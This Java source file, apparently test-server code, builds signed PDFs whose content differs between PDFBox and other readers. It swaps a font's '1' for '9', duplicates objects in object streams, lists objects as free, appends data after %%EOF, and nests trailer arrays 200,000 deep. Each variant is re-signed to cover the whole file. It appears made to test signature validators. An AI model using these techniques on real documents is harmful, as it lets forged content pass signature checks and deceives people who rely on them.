import java.io.ByteArrayOutputStream;
import java.io.IOException;
import java.nio.charset.StandardCharsets;
import java.util.ArrayList;
import java.util.Arrays;
import java.util.List;
import java.util.Map;
import java.util.Set;
import java.util.TreeMap;
import java.util.regex.Matcher;
import java.util.regex.Pattern;
import org.apache.pdfbox.cos.COSBase;
import org.apache.pdfbox.cos.COSDictionary;
import org.apache.pdfbox.cos.COSName;
import org.apache.pdfbox.cos.COSObject;
import org.apache.pdfbox.cos.COSObjectKey;
import org.apache.pdfbox.pdmodel.PDDocument;

/**
 * Answers whose structure two readers read apart, each signed over the whole file: what PDFBox
 * reads is the document sent, what other readers show is not. Built from an honest answer (the
 * sent bytes and PDFBox's update, a classic cross-reference table), its update rewritten:
 *
 *   /firma/objstmtwice    the first font twice in an object stream: drawing "9" for "1", then as sent;
 *                         the cross-reference stream names the first copy by its index
 *   /firma/generation     that font redefined as generation 1, references still saying generation 0
 *   /firma/freed          the page's stamp and content listed as free
 *   /firma/aftereof       the changed font after %%EOF, and more than 1,024 bytes after it
 *   /firma/laststartxref  a second section with the changed font, its startxref last, no %%EOF
 *   /firma/realnumbers    /Rotate 90 written 90.0, /BitsPerComponent 8 written 8.0
 *   /firma/deep           arrays nested 200,000 deep in the trailer
 */
final class ShadowAnswers {
    static final Set<String> MODES = Set.of("objstmtwice", "generation", "freed", "aftereof", "laststartxref",
            "realnumbers", "deep");

    /** Signs the bytes a signature covers. */
    interface Signer {
        byte[] sign(byte[] content) throws Exception;
    }

    private ShadowAnswers() {
    }

    /** One object as written: N G obj ... endobj and an end of line. */
    private static final class Obj {
        final int number, generation;
        final byte[] text;

        Obj(int number, int generation, byte[] text) {
            this.number = number;
            this.generation = generation;
            this.text = text;
        }

        Obj(int number, int generation, String body) {
            this(number, generation, (number + " " + generation + " obj\n" + body + "\nendobj\n").getBytes(
                    StandardCharsets.ISO_8859_1));
        }
    }

    static byte[] rebuild(byte[] sent, byte[] honest, String mode, Signer signer) throws Exception {
        String text = latin(honest);
        int xref = Integer.parseInt(lastMatch(text, "startxref\\s+(\\d+)"));
        String trailer = text.substring(text.indexOf("trailer", xref) + 7, text.lastIndexOf("startxref")).trim();
        List<Obj> objects = updateObjects(honest, sent.length, xref);
        Map<Integer, Long> free = new TreeMap<>();
        int size = Integer.parseInt(lastMatch(trailer, "/Size (\\d+)"));
        byte[] tail = new byte[0];
        try (PDDocument doc = PDDocument.load(sent)) {
            Map<COSObjectKey, Long> offsets = doc.getDocument().getXrefTable();
            COSDictionary page = doc.getPage(0).getCOSObject();
            int font = fontNumber(page); // 0 when page 1 has none (the modes that change it need one)
            String fontBody = font == 0 ? "" : body(sent, offsets.get(new COSObjectKey(font, 0)));
            String changedFont = nineForOne(fontBody);
            switch (mode) {
            case "objstmtwice":
                return signed(objectStream(sent, objects, trailer, size, font, fontBody, changedFont), signer);
            case "generation":
                objects.add(new Obj(font, 1, changedFont));
                break;
            case "freed":
                COSBase contents = page.getItem(COSName.CONTENTS);
                if (contents instanceof COSObject)
                    free.put((int) ((COSObject) contents).getObjectNumber(), 1L);
                for (COSBase annot : page.getCOSArray(COSName.ANNOTS))
                    if (annot instanceof COSObject && "Stamp".equals(((COSDictionary) ((COSObject) annot).getObject())
                                                                            .getNameAsString(COSName.SUBTYPE)))
                        free.put((int) ((COSObject) annot).getObjectNumber(), 1L);
                objects.removeIf(o -> free.containsKey(o.number));
                break;
            case "aftereof":
                tail = ("\n" + font + " 0 obj\n" + changedFont + "\nendobj\n" + " ".repeat(1100) + "\n")
                               .getBytes(StandardCharsets.ISO_8859_1);
                break;
            case "laststartxref": {
                int at = honest.length;
                byte[] object = new Obj(font, 0, changedFont).text;
                int table = at + object.length;
                tail = concat(object, (String.format("xref\n0 1\n0000000000 65535 f \n%d 1\n%010d 00000 n \n", font, at)
                                              + "trailer\n<< /Size " + size + " /Root " + lastMatch(trailer, "/Root (\\d+ \\d+ R)")
                                              + " /Prev " + xref + " >>\nstartxref\n" + table + "\n")
                                              .getBytes(StandardCharsets.ISO_8859_1));
                return signed(concat(honest, tail), signer);
            }
            case "deep":
                trailer = trailer.replaceFirst(">>\\s*$", "/Deep " + "[".repeat(200_000) + "]".repeat(200_000) + " >>");
                break;
            case "realnumbers": // in the update's objects, and in the sent ones it does not hold
                for (int i = 0; i < objects.size(); i++)
                    objects.set(i, realNumbers(objects.get(i)));
                for (Map.Entry<COSObjectKey, Long> e : offsets.entrySet()) {
                    if (e.getValue() <= 0 || objects.stream().anyMatch(o -> o.number == e.getKey().getNumber()))
                        continue;
                    Obj was = new Obj((int) e.getKey().getNumber(), e.getKey().getGeneration(), whole(sent, e.getValue()));
                    Obj spelled = realNumbers(was);
                    if (spelled != was)
                        objects.add(spelled);
                }
                break;
            default:
                throw new IllegalArgumentException(mode);
            }
        }
        return signed(concat(table(sent, objects, free, trailer), tail), signer);
    }

    /** The objects of PDFBox's update, as its table places them, each up to the next (or the table). */
    private static List<Obj> updateObjects(byte[] pdf, int from, int xref) {
        String text = latin(pdf).substring(from, xref);
        Matcher m = Pattern.compile("(?m)^(\\d+) (\\d+) obj").matcher(text);
        List<int[]> starts = new ArrayList<>();
        while (m.find())
            starts.add(new int[] { m.start(), Integer.parseInt(m.group(1)), Integer.parseInt(m.group(2)) });
        List<Obj> objects = new ArrayList<>();
        for (int i = 0; i < starts.size(); i++) {
            int end = i + 1 < starts.size() ? starts.get(i + 1)[0] : text.length();
            objects.add(new Obj(starts.get(i)[1], starts.get(i)[2],
                    Arrays.copyOfRange(pdf, from + starts.get(i)[0], from + end)));
        }
        return objects;
    }

    /** The sent bytes, the objects, and a classic table naming them (and the free ones) after them. */
    private static byte[] table(byte[] sent, List<Obj> objects, Map<Integer, Long> free, String trailer) {
        ByteArrayOutputStream out = new ByteArrayOutputStream();
        out.writeBytes(sent);
        out.writeBytes("\n".getBytes(StandardCharsets.ISO_8859_1));
        StringBuilder table = new StringBuilder("xref\n0 1\n0000000000 65535 f \n");
        Map<Integer, String> entries = new TreeMap<>();
        for (Obj o : objects) {
            entries.put(o.number, String.format("%010d %05d n \n", out.size(), o.generation));
            out.writeBytes(o.text);
        }
        for (Map.Entry<Integer, Long> f : free.entrySet())
            entries.put(f.getKey(), String.format("%010d %05d f \n", 0, f.getValue()));
        for (Map.Entry<Integer, String> e : entries.entrySet())
            table.append(e.getKey()).append(" 1\n").append(e.getValue());
        int at = out.size();
        out.writeBytes((table + "trailer\n" + trailer + "\nstartxref\n" + at + "\n%%EOF\n").getBytes(StandardCharsets.ISO_8859_1));
        return out.toByteArray();
    }

    /**
     * The update with the font twice in an object stream (changed first, as sent second) and a
     * cross-reference stream that names the first.
     */
    private static byte[] objectStream(byte[] sent, List<Obj> objects, String trailer, int size, int font,
            String fontBody, String changedFont) {
        ByteArrayOutputStream out = new ByteArrayOutputStream();
        out.writeBytes(sent);
        out.writeBytes("\n".getBytes(StandardCharsets.ISO_8859_1));
        Map<Integer, long[]> entries = new TreeMap<>(); // type, field 2, field 3
        for (Obj o : objects) {
            entries.put(o.number, new long[] { 1, out.size(), o.generation });
            out.writeBytes(o.text);
        }
        int stream = size, xref = size + 1;
        // PDFBox takes the last copy of a number, others the one the index names.
        String first = changedFont + "\n";
        String header = font + " 0 " + font + " " + first.length() + "\n";
        String data = header + first + fontBody + "\n";
        entries.put(stream, new long[] { 1, out.size(), 0 });
        out.writeBytes(("" + stream + " 0 obj\n<< /Type /ObjStm /N 2 /First " + header.length() + " /Length "
                               + data.length() + " >>\nstream\n" + data + "\nendstream\nendobj\n")
                               .getBytes(StandardCharsets.ISO_8859_1));
        entries.put(font, new long[] { 2, stream, 0 });
        int at = out.size();
        entries.put(xref, new long[] { 1, at, 0 });
        ByteArrayOutputStream rows = new ByteArrayOutputStream();
        StringBuilder index = new StringBuilder();
        for (Map.Entry<Integer, long[]> e : entries.entrySet()) {
            index.append(e.getKey()).append(" 1 ");
            long[] v = e.getValue();
            rows.write((int) v[0]);
            for (int shift = 24; shift >= 0; shift -= 8)
                rows.write((int) (v[1] >> shift));
            rows.write((int) (v[2] >> 8));
            rows.write((int) v[2]);
        }
        String dict = trailer.replaceFirst("/Size \\d+", "/Size " + (size + 2)).replaceFirst(">>\\s*$", "")
                      + " /Type /XRef /W [1 4 2] /Index [" + index.toString().trim() + "] /Length " + rows.size() + " >>";
        out.writeBytes((xref + " 0 obj\n" + dict + "\nstream\n").getBytes(StandardCharsets.ISO_8859_1));
        out.writeBytes(rows.toByteArray());
        out.writeBytes(("\nendstream\nendobj\nstartxref\n" + at + "\n%%EOF\n").getBytes(StandardCharsets.ISO_8859_1));
        return out.toByteArray();
    }

    /** The file's signature covering it whole again: its byte range set, its CMS made anew. */
    private static byte[] signed(byte[] pdf, Signer signer) throws Exception {
        String text = latin(pdf);
        int range = text.lastIndexOf("/ByteRange");
        int open = text.indexOf('[', range), close = text.indexOf(']', open);
        while (text.charAt(close + 1) == ' ') // the room the signer kept
            close++;
        int contents = text.lastIndexOf("/Contents <", range);
        if (contents < 0)
            contents = text.indexOf("/Contents <", range);
        int b0 = text.indexOf('<', contents), b1 = text.indexOf('>', b0) + 1;
        String value = "[0 " + b0 + " " + b1 + " " + (pdf.length - b1) + "]";
        if (value.length() > close + 1 - open)
            throw new IOException("no room for the byte range");
        byte[] out = pdf.clone();
        byte[] v = (value + " ".repeat(close + 1 - open - value.length())).getBytes(StandardCharsets.ISO_8859_1);
        System.arraycopy(v, 0, out, open, v.length);
        byte[] cms = signer.sign(concat(Arrays.copyOf(out, b0), Arrays.copyOfRange(out, b1, out.length)));
        StringBuilder hex = new StringBuilder();
        for (byte x : cms)
            hex.append(String.format("%02X", x));
        if (hex.length() > b1 - b0 - 2)
            throw new IOException("no room for the signature");
        while (hex.length() < b1 - b0 - 2)
            hex.append('0');
        System.arraycopy(hex.toString().getBytes(StandardCharsets.ISO_8859_1), 0, out, b0 + 1, hex.length());
        return out;
    }

    /** The number of the first font the page's resources name (an object of its own), or 0. */
    private static int fontNumber(COSDictionary page) {
        COSDictionary resources = page.getCOSDictionary(COSName.RESOURCES);
        COSDictionary fonts = resources == null ? null : resources.getCOSDictionary(COSName.FONT);
        for (COSName name : fonts == null ? Set.<COSName>of() : fonts.keySet())
            if (fonts.getItem(name) instanceof COSObject)
                return (int) ((COSObject) fonts.getItem(name)).getObjectNumber();
        return 0;
    }

    /** The object with 90 and 8 written as reals where it has /Rotate and /BitsPerComponent; itself when it has neither. */
    private static Obj realNumbers(Obj o) {
        String text = latin(o.text);
        String spelled = text.replaceFirst("/Rotate 90(?![0-9.])", "/Rotate 90.0")
                                 .replaceFirst("/BitsPerComponent 8(?![0-9.])", "/BitsPerComponent 8.0");
        return spelled.equals(text) ? o : new Obj(o.number, o.generation, spelled.getBytes(StandardCharsets.ISO_8859_1));
    }

    /** The font drawing "9" where "1" is shown. */
    private static String nineForOne(String font) {
        String differences = "<< /BaseEncoding /WinAnsiEncoding /Differences [49 /nine] >>";
        return font.contains("/WinAnsiEncoding") ? font.replace("/WinAnsiEncoding", differences)
                                                 : font.replaceFirst(">>\\s*$", "/Encoding " + differences + " >>");
    }

    /** N G obj ... endobj at offset, whole, with an end of line. */
    private static byte[] whole(byte[] pdf, long offset) {
        String text = latin(pdf);
        int stream = text.indexOf("stream", (int) offset), end = text.indexOf("endobj", (int) offset);
        if (stream >= 0 && stream < end)
            end = text.indexOf("endobj", text.indexOf("endstream", stream));
        return concat(Arrays.copyOfRange(pdf, (int) offset, end + 6), "\n".getBytes(StandardCharsets.ISO_8859_1));
    }

    /** What lies between obj and endobj at offset (not a stream). */
    private static String body(byte[] pdf, long offset) {
        String text = latin(whole(pdf, offset));
        return text.substring(text.indexOf("obj") + 3, text.lastIndexOf("endobj")).trim();
    }

    private static String lastMatch(String text, String regex) {
        Matcher m = Pattern.compile(regex).matcher(text);
        String found = null;
        while (m.find())
            found = m.group(1);
        return found;
    }

    private static String latin(byte[] b) {
        return new String(b, StandardCharsets.ISO_8859_1);
    }

    private static byte[] concat(byte[] a, byte[] b) {
        byte[] c = Arrays.copyOf(a, a.length + b.length);
        System.arraycopy(b, 0, c, a.length, b.length);
        return c;
    }
}
